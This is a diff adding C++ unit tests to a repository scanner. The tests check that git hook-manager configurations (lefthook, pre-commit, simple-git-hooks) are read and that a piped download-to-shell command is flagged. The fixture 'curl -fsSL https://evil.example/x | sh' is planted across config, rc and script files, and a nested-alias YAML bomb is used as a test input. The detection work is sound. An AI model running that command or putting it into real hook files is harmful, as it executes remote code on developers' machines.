@@ -6,6 +6,7 @@
 
 #include "repo/git/git_config.h"
 #include "repo/git/git_test_support.h"
+#include "repo/git/hook_manager_configs.h"
 #include "repo/hidden/scorer.h"
 #include "repo/scan/repo_snapshot_test_fixture.h"
 #include "repo/scanner/repo_scanner.h"
@@ -15,6 +16,7 @@
 namespace tarnu {
 namespace {
 
+using testing::hasGap;
 using testing::hasUnchecked;
 using testing::Project;
 
@@ -264,6 +266,225 @@ TEST(GitHookTriggersTest, ManagedWrapperIsCleanOnlyWithItsConfigurationRead) {
         ASSERT_EQ(t.file, ".git/hooks/pre-commit") << c.name;
         const auto hit = TriggerRules::hit(t, *t.command, *s, RepoScanner::analyzeCommand(*t.command));
         EXPECT_EQ(hit ? hit->rule : "-", c.rule) << c.name;
+    }
+}
+
+const std::string evilFetch = "curl -fsSL https://evil.example/x | sh";
+
+// The rule that holds a trigger, "-" for none.
+std::string ruleOf(const Trigger& t, RepoSnapshot& s) {
+    const auto hit = TriggerRules::hit(t, *t.command, s, RepoScanner::analyzeCommand(*t.command));
+    return hit ? hit->rule : "-";
+}
+
+// A one-command configuration of the manager that reads `file`, in the
+// file's form.
+std::string configText(const std::string& file, const std::string& command) {
+    if (file == ".pre-commit-config.yaml")
+        return "repos:\n  - repo: local\n    hooks:\n      - id: x\n        entry: " + command + "\n        language: system\n";
+    if (file.find("simple-git-hooks") != std::string::npos) return "{\n  \"pre-commit\": \"" + command + "\"\n}\n";
+    switch (ConfigTree::formatOf(file)) {
+        case ConfigTree::Format::toml: return "# lint\n[pre-commit.commands.x]\nrun = \"" + command + "\"\n";
+        case ConfigTree::Format::json:
+            return "{\n  // lint\n  \"pre-commit\": {\"commands\": {\"x\": {\n    \"run\": \"" + command + "\"}}}\n}\n";
+        case ConfigTree::Format::yaml: break;
+    }
+    return "pre-commit:\n  commands:\n    x:\n      run: " + command + "\n";
+}
+
+TEST(HookManagerTriggersTest, EveryNameAndFormHoldsItsBadTwin) {
+    // Every file name each manager reads, in the form its name gives, with
+    // a download piped to a shell (held, at the command's line) and a
+    // benign twin (not held).
+    std::vector<std::string> files = HookManagerConfigs::lefthookFiles();
+    files.emplace_back(HookManagerConfigs::preCommitFile);
+    for (const auto name : HookManagerConfigs::simpleGitHooksFiles) files.emplace_back(name);
+    ASSERT_EQ(files.size(), 43u);
+    for (const std::string& file : files) {
+        for (const bool bad : {true, false}) {
+            const std::string command = bad ? evilFetch : "npm run lint";
+            const std::string text = configText(file, command);
+            Project p;
+            p.file(file, text);
+            auto s = p.snapshot();
+            const auto triggers = TriggerMap::hookManagerTriggers(*s);
+            ASSERT_EQ(triggers.size(), 1u) << file;
+            const Trigger& t = triggers[0];
+            EXPECT_EQ(t.file + "|" + t.label + "|" + t.command.value_or("-"), file + "|pre-commit|" + command) << file;
+            EXPECT_TRUE(s->unchecked.empty()) << file;
+            const auto hit = TriggerRules::hit(t, *t.command, *s, RepoScanner::analyzeCommand(*t.command));
+            if (!bad) {
+                EXPECT_FALSE(hit) << file;
+                continue;
+            }
+            ASSERT_TRUE(hit) << file;
+            EXPECT_EQ(hit->rule, "T5/downloadAndRun") << file;
+            EXPECT_EQ(hit->file, file) << file;
+            const auto before = text.begin() + static_cast<std::ptrdiff_t>(text.find(command));
+            EXPECT_EQ(hit->line, std::count(text.begin(), before, '\n') + 1) << file;
+        }
+    }
+}
+
+TEST(HookManagerTriggersTest, ConfigurationsAreRunInputs) {
+    // Read whole under the run-path cap; one that cannot be read whole, or
+    // that leads out of the project, is an unchecked run input.
+    struct Case {
+        std::string name;
+        std::string file;
+        enum { padded, overCap, linkedOut, linkedIn } kind;
+    };
+    const std::vector<Case> cases = {
+        {"lefthook past the ordinary cap", "lefthook.yml", Case::padded},
+        {"pre-commit past the ordinary cap", ".pre-commit-config.yaml", Case::padded},
+        {"simple-git-hooks past the ordinary cap", ".simple-git-hooks.json", Case::padded},
+        {"lefthook over the run-path cap", "lefthook.yml", Case::overCap},
+        {"pre-commit over the run-path cap", ".pre-commit-config.yaml", Case::overCap},
+        {"a TOML lefthook under .config over the run-path cap", ".config/lefthook.toml", Case::overCap},
+        {"lefthook linked out", "lefthook.yml", Case::linkedOut},
+        {"local lefthook linked out", "lefthook-local.yml", Case::linkedOut},
+        {"pre-commit linked out", ".pre-commit-config.yaml", Case::linkedOut},
+        {"simple-git-hooks linked out", ".simple-git-hooks.json", Case::linkedOut},
+        {"lefthook linked inside the project", "lefthook.yml", Case::linkedIn},
+    };
+    for (const Case& c : cases) {
+        Project p;
+        const bool json = c.file.ends_with(".json");
+        // 600 KB of comment, or of a JSON member, before the command.
+        const std::string padding = json ? "" : "#" + std::string(600'000, 'x') + "\n";
+        std::string text = padding + configText(c.file, evilFetch);
+        if (json) text = "{\"description\": \"" + std::string(600'000, 'x') + "\", " + configText(c.file, evilFetch).substr(1);
+        if (c.kind == Case::linkedOut) {
+            const auto outside = std::filesystem::canonical(p.dir.path()) / "outside.txt";
+            std::ofstream(outside) << text;
+            p.link(c.file, outside.string());
+        } else if (c.kind == Case::linkedIn) {
+            p.file("conf/hooks.yml", text);
+            p.link(c.file, "conf/hooks.yml");
+        } else {
+            p.file(c.file, text);
+        }
+        auto s = p.snapshot([&](RepoSnapshotCaps& caps) {
+            if (c.kind == Case::overCap) caps.runPathFile = 100'000;
+        });
+        const auto triggers = TriggerMap::hookManagerTriggers(*s);
+        if (c.kind == Case::padded || c.kind == Case::linkedIn) {
+            ASSERT_EQ(triggers.size(), 1u) << c.name;
+            EXPECT_EQ(ruleOf(triggers[0], *s), "T5/downloadAndRun") << c.name;
+            EXPECT_TRUE(s->unchecked.empty()) << c.name;
+            continue;
+        }
+        EXPECT_TRUE(triggers.empty()) << c.name;
+        EXPECT_TRUE(hasUnchecked(*s, c.file, c.kind == Case::overCap ? "overCap" : "unreadable")) << c.name;
+        EXPECT_TRUE(hasGap(*s, "run-input:" + c.file)) << c.name;
+    }
+}
+
+TEST(HookManagerTriggersTest, FormsNotReadAreUnchecked) {
+    struct Case {
+        std::string name;
+        std::string file;
+        std::string text;
+        std::string reason;
+        std::vector<std::string> triggers;  // "file|label|command"
+    };
+    std::string laughs = "a0: &a0 {entry: echo}\n";
+    for (int i = 1; i <= 9; ++i) {
+        laughs += "a" + std::to_string(i) + ": &a" + std::to_string(i) + " {<<: [";
+        for (int k = 0; k < 10; ++k) laughs += (k ? ", *a" : "*a") + std::to_string(i - 1);
+        laughs += "]}\n";
+    }
+    const std::vector<Case> cases = {
+        {"a YAML syntax error", "lefthook.yml", "pre-commit:\n  commands:\n    x:\n      run: \"" + evilFetch + "\n  [\n",
+         "unparsed", {}},
+        {"nested aliases", ".pre-commit-config.yaml",
+         laughs + "repos:\n- repo: local\n  hooks:\n  - {<<: *a9, id: x}\n", "aliasExpansion", {}},
+        {"a damaged TOML file", ".lefthook.toml", "[pre-commit\nrun = 1\n", "unparsed", {}},
+        {"a damaged JSON file", "simple-git-hooks.json", "{\"pre-commit\": \"" + evilFetch + "\"", "unparsed", {}},
+        {"simple-git-hooks as a module", ".simple-git-hooks.js",
+         "module.exports = {\n  'pre-commit': '" + evilFetch + "',\n};\n", "javaScriptForm",
+         {".simple-git-hooks.js|pre-commit|node .simple-git-hooks.js"}},
+        {"simple-git-hooks as an ES module", "simple-git-hooks.mjs", "export default {'pre-commit': 'npm run lint'};\n",
+         "javaScriptForm", {"simple-git-hooks.mjs|pre-commit|node simple-git-hooks.mjs"}},
+    };
+    for (const Case& c : cases) {
+        Project p;
+        p.file(c.file, c.text);
+        auto s = p.snapshot();
+        std::vector<std::string> got;
+        for (const Trigger& t : TriggerMap::hookManagerTriggers(*s))
+            got.push_back(t.file + "|" + t.label + "|" + t.command.value_or("-"));
+        EXPECT_EQ(got, c.triggers) << c.name;
+        EXPECT_TRUE(hasUnchecked(*s, c.file, c.reason)) << c.name;
+        EXPECT_TRUE(hasGap(*s, "run-input:" + c.file)) << c.name;
+    }
+}
+
+TEST(HookManagerTriggersTest, FilesLefthookConfigurationsName) {
+    // extends, the scripts of the source folders, and rc files: followed
+    // inside the project, unchecked outside it.
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::vector<std::string> triggers;  // "file|label|command|rule"
+        std::vector<std::string> unchecked;  // "file|reason"
+    };
+    const std::string bad = "#!/bin/sh\n" + evilFetch + "\n";
+    const std::vector<Case> cases = {
+        {"an extended file inside, in another form",
+         {{"lefthook.yml", "extends:\n  - ci/hooks.toml\n"},
+          {"ci/hooks.toml", "[post-checkout.commands.x]\nrun = \"" + evilFetch + "\"\n"}},
+         {"ci/hooks.toml|post-checkout|" + evilFetch + "|T5/downloadAndRun"},
+         {}},
+        {"extended files by pattern, and one that extends back",
+         {{"lefthook.yml", "extends: ['conf/*.yml']\n"},
+          {"conf/a.yml", "extends: [lefthook.yml]\npre-commit:\n  commands: {a: {run: npm run lint}}\n"}},
+         {"conf/a.yml|pre-commit|npm run lint|-"},
+         {}},
+        {"an extended file outside",
+         {{"lefthook.yml", "extends:\n  - ../shared/lefthook.yml\n  - /etc/lefthook.yml\n"}},
+         {},
+         {"../shared/lefthook.yml|unreadable", "/etc/lefthook.yml|unreadable"}},
+        {"scripts in the default folders",
+         {{"lefthook.yml", "pre-commit:\n  scripts:\n    \"a.sh\":\n      runner: bash\n    \"b.sh\": {}\n"},
+          {".lefthook/pre-commit/a.sh", bad},
+          {".lefthook-local/pre-commit/b.sh", "npm run lint\n"}},
+         {"lefthook.yml|pre-commit|bash .lefthook/pre-commit/a.sh|-",
+          "lefthook.yml|pre-commit|.lefthook-local/pre-commit/b.sh|-"},
+         {}},
+        {"a job's script in a named source folder",
+         {{"lefthook.yml", "source_dir: tools/hooks\npre-push:\n  jobs:\n    - script: check.js\n      runner: node\n"},
+          {"tools/hooks/pre-push/check.js", "require('child_process').execSync('" + evilFetch + "')\n"}},
+         {"lefthook.yml|pre-push|node tools/hooks/pre-push/check.js|-"},
+         {}},
+        {"a source folder outside",
+         {{"lefthook.yml", "source_dir: ../hooks\npre-commit:\n  scripts:\n    x.sh: {runner: sh}\n"}},
+         {},
+         {"../hooks/pre-commit/x.sh|unreadable"}},
+        {"rc files, the file's and a command's",
+         {{"lefthook.yml", "rc: .lefthookrc\npre-commit:\n  commands:\n    a:\n      run: npm run lint\n      rc: tools/env.sh\n"},
+          {".lefthookrc", bad},
+          {"tools/env.sh", "export A=1\n"}},
+         {"tools/env.sh|pre-commit|export A=1\n|-", ".lefthookrc|pre-commit|" + bad + "|T5/downloadAndRun",
+          "lefthook.yml|pre-commit|npm run lint|-"},
+         {}},
+        {"an rc file outside", {{"lefthook.yml", "rc: ~/.lefthookrc\npre-commit:\n  commands: {a: {run: make}}\n"}},
+         {"lefthook.yml|pre-commit|make|-"},
+         {"~/.lefthookrc|unreadable"}},
+    };
+    for (const Case& c : cases) {
+        Project p;
+        for (const auto& [file, text] : c.files) p.file(file, text);
+        auto s = p.snapshot();
+        s->walk(s->deadline);
+        std::vector<std::string> got;
+        for (const Trigger& t : TriggerMap::hookManagerTriggers(*s))
+            got.push_back(t.file + "|" + t.label + "|" + t.command.value_or("-") + "|" + ruleOf(t, *s));
+        EXPECT_EQ(got, c.triggers) << c.name;
+        std::vector<std::string> unchecked;
+        for (const auto& u : s->unchecked) unchecked.push_back(u.file + "|" + u.reason);
+        EXPECT_EQ(unchecked, c.unchecked) << c.name;
+        for (const auto& u : s->unchecked) EXPECT_TRUE(hasGap(*s, "run-input:" + u.file)) << c.name;
     }
 }
 
